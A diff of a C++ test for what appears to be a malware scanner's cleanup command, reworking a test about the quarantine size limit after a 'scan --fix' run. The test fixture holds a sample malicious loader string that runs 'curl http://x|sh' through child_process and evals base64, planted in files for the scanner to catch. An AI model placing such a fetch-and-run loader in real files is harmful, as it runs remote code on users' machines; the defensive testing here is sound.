@@ -149,7 +149,9 @@ TEST_F(CleanupCli, DryRunMatchesARealRunOnACopy) {
 
 // One `scan --fix` that takes the quarantine over its limit warns at once; `cleanup` then removes
 // its oldest copy only, counts it as one copy, and the newer ones can still be restored.
-TEST_F(CleanupCli, AFixOverTheQuarantineLimitWarnsAndCleanupRemovesOnlyTheOldestCopy) {
+// A fix keeps the quarantine within its limit as it adds copies; a limit lowered since is kept
+// by the cleanup, which removes only the oldest copies.
+TEST_F(CleanupCli, ALimitLoweredAfterAFixIsKeptByCleanupRemovingOnlyTheOldestCopy) {
   const std::string loader =
       "const a=require('child_process');a.exec('curl http://x|sh');"
       "function f(){return eval(atob('aGk='))}\n";
@@ -165,7 +167,7 @@ TEST_F(CleanupCli, AFixOverTheQuarantineLimitWarnsAndCleanupRemovesOnlyTheOldest
     ASSERT_TRUE(fs::WriteFile(path, text));
   }
   config::Config cfg = config::Default();
-  cfg.QuarantineKeepMB = 1;
+  cfg.QuarantineKeepMB = 4;
   cfg.AutoUpdate = false;
   cfg.BlockC2 = false;
   cfg.NotifyDesktop = false;
@@ -176,9 +178,9 @@ TEST_F(CleanupCli, AFixOverTheQuarantineLimitWarnsAndCleanupRemovesOnlyTheOldest
   auto fix = RunCli({"scan", "--fix", "--no-system", "--no-report", repo},
                     Opts(data_.path(), temp_.path()));
   for (const auto& [path, text] : fonts) ASSERT_FALSE(fs::Exists(path)) << fix.out << fix.err;
-  EXPECT_THAT(fix.out, HasSubstr("  ! The quarantine now takes 1.2 MB, more than its limit of 1 MB "
-                                 "(quarantine_keep_mb): the next cleanup removes the oldest "
-                                 "copies until it is within the limit\n"));
+  EXPECT_THAT(fix.out, Not(HasSubstr("The quarantine now takes"))) << fix.out;
+  cfg.QuarantineKeepMB = 1;
+  ASSERT_TRUE(cfg.Save(data_.path()));
 
   // The three copies in one stamp folder, as when they are taken within one second.
   const std::string q = Join({data_.path(), "quarantine"});
